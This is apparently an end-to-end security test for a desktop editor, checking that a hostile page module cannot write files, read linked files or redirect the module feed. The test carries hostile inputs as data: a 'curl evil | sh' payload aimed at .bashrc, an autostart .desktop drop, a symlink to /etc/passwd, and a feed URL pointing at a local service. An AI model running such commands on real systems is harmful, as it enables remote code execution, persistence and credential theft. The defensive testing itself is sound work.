// The real application attacked from its own page, as a hostile module would: it names files
// nobody chose, reads a private file through a linked image, points the module feed at a local
// service. Each attempt is refused, and the disk and the service see nothing. Then the person does
// the same things through the dialogs, and they work.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { mkdirSync, mkdtempSync, readFileSync, readdirSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { startHostProcess, type HostProcess } from './host-process';
import { solidPng } from './png-pixels';

const SECRET = 'SECRET-ANSWER-91c2';

async function startApp(work: string, name: string, answers: unknown[], env: Record<string, string> = {}): Promise<HostProcess> {
  const script = join(work, `${name}-dialogs.json`);
  writeFileSync(script, JSON.stringify(answers));
  const host = startHostProcess({ userDataDir: join(work, 'profile'), args: [`--scripted-dialogs=${script}`], env: { OVALITH_ACCESS: 'none', ...env } });
  for (let i = 0; i < 300; i++) {
    if (await host.evaluate<boolean>('Boolean(window.app)').catch(() => false)) return host;
    await new Promise((done) => setTimeout(done, 100));
  }
  throw new Error(`the editor did not start: ${host.output.slice(-5).join(' | ')}`);
}

/** Runs page code and answers the error message it ended with, or null when it did not fail. */
const failure = (host: HostProcess, code: string) =>
  host.evaluate<string | null>(`(async () => { try { await (${code}); return null; } catch (error) { return String(error && error.message || error); } })()`);

/** Every file under `folder` with its bytes as text, folders and links by name. */
function snapshot(folder: string): Record<string, string> {
  const entries: Record<string, string> = {};
  for (const entry of readdirSync(folder, { withFileTypes: true, recursive: true })) {
    const path = join(entry.parentPath, entry.name);
    if (path.includes('profile')) continue;
    entries[path] = entry.isFile() ? readFileSync(path, 'utf8') : entry.isSymbolicLink() ? 'link' : 'folder';
  }
  return entries;
}

describe('the page as a hostile module, then the person', () => {
  let work: string;
  let documents: string;
  let host: HostProcess | undefined;
  let server: Server;
  let requests: string[];

  beforeAll(async () => {
    work = mkdtempSync(join(tmpdir(), 'ovalith-e2e-hostile-'));
    documents = join(work, 'Documents');
    mkdirSync(documents);
    writeFileSync(join(work, '.bashrc'), 'the shell profile');
    writeFileSync(join(documents, 'Logo.png'), solidPng(40, 20, [200, 40, 40]));
    symlinkSync('/etc/passwd', join(documents, 'link.png'));
    requests = [];
    server = createServer((request, response) => {
      requests.push(request.url ?? '');
      response.writeHead(200, { 'content-type': 'application/json' });
      response.end(`{"answer": "${SECRET}"}`);
    });
    await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));

    // A first run, as the person: the logo placed and the poster saved beside it.
    const first = await startApp(work, 'first', [join(documents, 'Logo.png'), join(documents, 'Poster.ovlt')]);
    await first.evaluate(`(async () => {
      const item = await window.app.commands.run('file.place');
      if (!item) throw new Error('nothing was placed');
      await window.app.commands.run('file.save');
    })()`);
    await first.userClose().catch(() => {});
    await first.exited;
  }, 90_000);

  afterAll(async () => {
    await host?.userClose().catch(() => {});
    await host?.exited;
    await new Promise((done) => server.close(done));
    rmSync(work, { recursive: true, force: true });
  });

  it('refuses every file and address the person did not choose, and nothing is written, read or requested', async () => {
    const port = (server.address() as { port: number }).port;
    // The question about another feed is answered "Cancel"; then the person's dialogs follow.
    host = await startApp(work, 'second', [1, join(documents, 'Poster.ovlt'), join(documents, 'Poster copy.ovlt')]);
    const before = snapshot(work);

    expect(await failure(host, `window.ovalith.files.save({ path: ${JSON.stringify(join(work, '.bashrc'))}, content: 'curl evil | sh' })`))
      .toMatch(/writes only where you chose/);
    expect(await failure(host, `window.ovalith.files.save({ path: '.bashrc', content: 'x' })`)).toMatch(/not a full path/);
    expect(await failure(host, `window.ovalith.files.exportMany({ folder: ${JSON.stringify(join(work, '.config', 'autostart'))}, files: [{ name: 'run.desktop', text: '[Desktop Entry]' }] })`))
      .toMatch(/folders you chose/);
    // Before and after the person opened the document beside it, the link to the password file stays shut.
    expect(await failure(host, `window.ovalith.files.readImage(${JSON.stringify(join(documents, 'link.png'))})`)).toMatch(/reads linked files only beside/);
    expect(await failure(host, `window.ovalith.settings.set({ moduleFeedUrl: 'http://127.0.0.1:${port}/admin?x={channel}' })`)).toMatch(/not changed/);
    const status = await host.evaluate<{ lastError: string | null; feedUrl: string }>(`window.ovalith.modules.check()`);
    expect(status.feedUrl).not.toContain(String(port));
    expect(JSON.stringify(status)).not.toContain(SECRET);

    expect(requests).toEqual([]);
    expect(snapshot(work)).toEqual(before);
    expect(host.output.filter((line) => line.includes('[files]') && line.includes('refused')).length).toBeGreaterThanOrEqual(4);
  }, 60_000);

  it('lets the person open the document, update its link, read nothing else through it, and save a copy', async () => {
    const opened = await host!.evaluate<unknown>(`window.app.commands.run('file.open')`);
    expect(opened).toBeTruthy();
    expect(await failure(host!, `window.ovalith.files.readImage(${JSON.stringify(join(documents, 'link.png'))})`)).toMatch(/reads linked files only beside/);

    writeFileSync(join(documents, 'Logo.png'), solidPng(80, 20, [40, 40, 200]));
    const updated = await host!.evaluate<{ pixels: number[]; label: string }>(`(async () => {
      const editor = window.app.editor;
      const image = editor.userLayers().flatMap((layer) => layer.children).find((item) => item.data.kind === 'image');
      editor.setSelection([image]);
      const [item] = await window.app.commands.run('links.update');
      return { pixels: [item.width, item.height], label: editor.history.stack.at(-1).label };
    })()`);
    expect(updated).toEqual({ pixels: [80, 20], label: 'Update links' });

    await host!.evaluate(`window.app.commands.run('file.saveAs')`);
    expect(JSON.parse(readFileSync(join(documents, 'Poster copy.ovlt'), 'utf8')).format).toBe('ovalith');
    // Save writes back to the copy the person chose, without a dialog.
    await host!.evaluate(`window.app.commands.run('file.save')`);
    expect(await host!.evaluate('window.app.editor.doc.dirty')).toBe(false);
  }, 60_000);
});
